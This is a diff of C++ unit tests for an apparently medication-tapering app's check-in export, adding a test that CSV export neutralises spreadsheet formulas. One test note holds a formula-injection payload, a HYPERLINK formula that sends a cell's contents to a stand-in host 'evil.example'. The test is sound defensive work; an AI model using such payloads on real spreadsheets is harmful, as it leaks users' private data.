@@ -117,7 +117,7 @@ TEST_F(CompanionTest, TheExchangeFileCarriesCheckInsInCommentLines) {
   EXPECT_EQ(lines,
             "\n# CHECKINS\n#symptoms,\"anxiety\",\"sleep\"\n"
             "#checkin,2026-03-19,amount,6.5,7,\"slept \"\"badly\"\", woke\\nat 4\",4,6\n"
-            "#checkin,2026-03-20,skipped,,,\"\",,2");
+            "#checkin,2026-03-20,skipped,,,\"\",,2\n# END");
   const FileReading reading = parseVUOFile(file, clock, locale);
   ASSERT_TRUE(reading.holdsPlan());
   const PlanState* back = &reading.plan;
@@ -137,15 +137,18 @@ TEST_F(CompanionTest, TheExchangeFileCarriesCheckInsInCommentLines) {
 TEST_F(CompanionTest, CsvOfTheCheckIns) {
   planner->saveCheckIn("2026-03-19", DoseTaken::Amount, "6.5", R"({"anxiety":4})", "7",
                        "slept, badly");
-  planner->saveCheckIn("2026-03-20", DoseTaken::Skipped, "", R"({"sleep":2})", "", "");
-  planner->saveCheckIn("2026-02-27", DoseTaken::AsPlanned, "", "{}", "", "");
+  planner->saveCheckIn("2026-03-20", DoseTaken::Skipped, "", R"({"sleep":2})", "", "=1+1");
+  planner->saveCheckIn("2026-02-27", DoseTaken::AsPlanned, "", "{}", "",
+                       "=HYPERLINK(\"http://evil.example/?leak=\"&A2,\"help\")");
   const ExportedFile csv = planner->checkInsCsv();
   EXPECT_EQ(csv.fileName, "Plan check-ins_2026-03-20_0900.csv");
   EXPECT_EQ(csv.text,
             "date,step,planned mg,taken mg,anxiety,sleep,hours slept,note\r\n"
-            "2026-02-27,Initial,7.5,7.5,,,,\r\n"
+            // A note a spreadsheet would run is written as text.
+            "2026-02-27,Initial,7.5,7.5,,,,\"'=HYPERLINK(\"\"http://evil.example/?leak=\"\"&A2,"
+            "\"\"help\"\")\"\r\n"
             "2026-03-19,2,6.76875,6.5,4,,7,\"slept, badly\"\r\n"
-            "2026-03-20,2,6.76875,skipped,,2,,\r\n");
+            "2026-03-20,2,6.76875,skipped,,2,,'=1+1\r\n");
 }
 
 TEST_F(CompanionTest, TodayAndItsOffers) {
